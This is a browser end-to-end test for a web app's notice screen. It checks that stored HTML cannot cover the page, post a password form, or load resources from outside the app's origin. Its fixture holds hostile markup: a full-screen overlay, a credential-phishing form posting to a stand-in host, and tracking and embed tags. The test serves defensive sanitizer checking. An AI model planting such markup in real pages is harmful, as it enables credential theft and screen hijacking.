// A hostile notice: markup that tries to cover the screen, ask for a password,
// borrow the application's classes and fetch from elsewhere, shown in Chromium.
import { mkdirSync } from "node:fs";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { firstLogin, onScreen, startStack, type Stack } from "./harness";

/**
 * When the variable is unset or empty no screenshot is taken; otherwise it names the directory,
 * which is created just before the shot.
 */
const SHOTS = process.env.PARVEL_SHOTS;
/**
 * Must differ in origin from the stack's address: the last assertion tells outside requests apart
 * by origin alone.
 */
const FUERA = "http://127.0.0.2:9";

/**
 * Two entries are meant to survive: the red colour of "rojo" and the image served by the stack.
 * Without them, a page that dropped the whole notice would pass as well.
 */
const HOSTIL = `
<p>Aviso <b>importante</b> <span id="rojo" style="color: rgb(200, 0, 0); position: fixed; top: 0; z-index: 99">en rojo</span></p>
<div id="tapa" style="position:fixed;inset:0;z-index:2147483647;background:#000;color:#fff;width:100vw;height:100vh;transform:translate(0,0)">PANTALLA TOMADA</div>
<div id="prestada" class="dialog-backdrop">clase prestada</div>
<form action="${FUERA}/robar" method="post"><label>Clave <input type="password" name="clave"></label><button>Enviar clave</button></form>
<img id="rastreo" src="${FUERA}/rastreo.png" alt="rastreo">
<img id="propia" src="/adjuntos/plano.png" alt="plano">
<iframe src="${FUERA}/marco"></iframe>
<object data="${FUERA}/objeto"></object>
<svg width="20" height="20"><image href="${FUERA}/svg.png" width="20" height="20"></image></svg>
<dialog open>diálogo abierto</dialog>
<div popover="manual">emergente</div>
<p style="background-image:url(${FUERA}/fondo.png)">con fondo</p>
<table background="${FUERA}/tabla.png"><tr><td>celda</td></tr></table>
<link rel="stylesheet" href="${FUERA}/hoja.css">
<a href="https://ortavia.example/plan.pdf">Plan de obra</a>`;

describe("a notice's markup stays inside its box", () => {
  let stack: Stack;
  beforeAll(async () => {
    stack = await startStack();
  });
  afterAll(async () => {
    await stack?.close();
  });

  it("covers nothing, asks for nothing, fetches nothing from elsewhere", async () => {
    const page = await stack.newPage();
    await firstLogin(page, stack.url);
    const db = stack.server.db;
    // Written straight into the database, so the markup is stored exactly as given here. The title
    // carries its own positioned element because it is shown apart from the body.
    const id = Number(db.prepare("INSERT INTO comunicados (fecha, titulo, contenido) VALUES ('2026-12-23 09:00:00', ?, ?)").run('Aviso <i style="position:fixed;inset:0">de obra</i>', HOSTIL).lastInsertRowid);
    db.prepare("INSERT INTO comunicados_usuarios (id_comunicado, id_usuario) VALUES (?, 1)").run(id);

    // Listening starts after the login and before the list opens, so the array holds what the
    // notice screens ask for. The event fires when a request is issued, so one to an unreachable
    // host is recorded too.
    const pedidas: string[] = [];
    page.on("request", (r) => pedidas.push(r.url()));
    await page.getByRole("button", { name: "Comunicados" }).click();
    await onScreen(page, "comunicados");
    await page.getByRole("button", { name: /Aviso de obra/ }).click();
    await onScreen(page, "comunicados_form");
    // Ids in the body come out with a prefix, "rojo" as "user-content-rojo". Waiting for it
    // ensures the body is rendered before it is measured.
    await page.locator(".contenido-comunicado #user-content-rojo").waitFor();
    if (SHOTS) {
      mkdirSync(SHOTS, { recursive: true });
      await page.screenshot({ path: join(SHOTS, "comunicado_hostil.png") });
    }

    const caja = page.locator(".contenido-comunicado");
    // This callback runs in the browser and its result is serialised, so it returns names, strings
    // and counts instead of elements. "fuera" allows one pixel for rounding and skips boxes
    // without width.
    const dentro = await caja.evaluate((box) => {
      const b = box.getBoundingClientRect();
      const els = [...box.querySelectorAll("*")];
      return {
        prohibidos: els.filter((e) => /^(FORM|INPUT|BUTTON|TEXTAREA|SELECT|IFRAME|OBJECT|EMBED|DIALOG|LINK|STYLE)$/.test(e.nodeName)).map((e) => e.nodeName),
        conClase: els.filter((e) => e.hasAttribute("class") || e.hasAttribute("popover")).map((e) => e.nodeName),
        colocados: els.filter((e) => getComputedStyle(e).position !== "static").map((e) => e.nodeName),
        fuera: els
          .map((e) => e.getBoundingClientRect())
          .filter((r) => r.width > 0 && (r.left < b.left - 1 || r.right > b.right + 1 || r.top < b.top - 1 || r.bottom > b.bottom + 1)).length,
        imagenes: [...box.querySelectorAll("img")].map((i) => [i.id, i.getAttribute("src")]),
        svgHref: [...box.querySelectorAll("svg *")].map((e) => e.getAttribute("href")),
        rojo: getComputedStyle(box.querySelector("#user-content-rojo")!).color,
        conEstilo: els.map((e) => e.getAttribute("style")).filter(Boolean),
      };
    });
    // The outside image stays but loses its src, while the stack's own becomes an absolute
    // address. Of the covering block's style only the two colours remain, so #000 reads back as
    // rgb(0, 0, 0). Styles are listed in document order, and empty ones are filtered out.
    expect(dentro).toEqual({
      prohibidos: [],
      conClase: [],
      colocados: [],
      fuera: 0,
      imagenes: [["user-content-rastreo", null], ["user-content-propia", `${stack.url}adjuntos/plano.png`]],
      svgHref: [null],
      rojo: "rgb(200, 0, 0)",
      conEstilo: ["color: rgb(200, 0, 0)", "background-color: rgb(0, 0, 0); color: rgb(255, 255, 255)"],
    });
    expect(await page.locator(".titulo-comunicado i").evaluate((e) => getComputedStyle(e).position)).toBe("static");

    // Every control of the screen can be reached by a tap: nothing lies over it.
    for (const name of ["Menú", "Ir a Comunicados", "Enviar", "Ir a Inicio"]) {
      // A trial click does all the checks of a real one, including that the button itself would
      // receive the pointer, but doesn't press it. So "Enviar" sends nothing here, and a covering
      // element shows up as a timeout.
      await page.getByRole("button", { name, exact: true }).click({ trial: true, timeout: 3000 });
    }
    await page.locator("#respuesta").click({ trial: true, timeout: 3000 });

    await page.getByRole("button", { name: "Ir a Inicio", exact: true }).click();
    await onScreen(page, "menu");
    const origen = new URL(stack.url).origin;
    // Compared after leaving the notice, so requests made at any time while it was open are
    // counted.
    expect(pedidas.filter((u) => new URL(u).origin !== origen)).toEqual([]);
  });
});
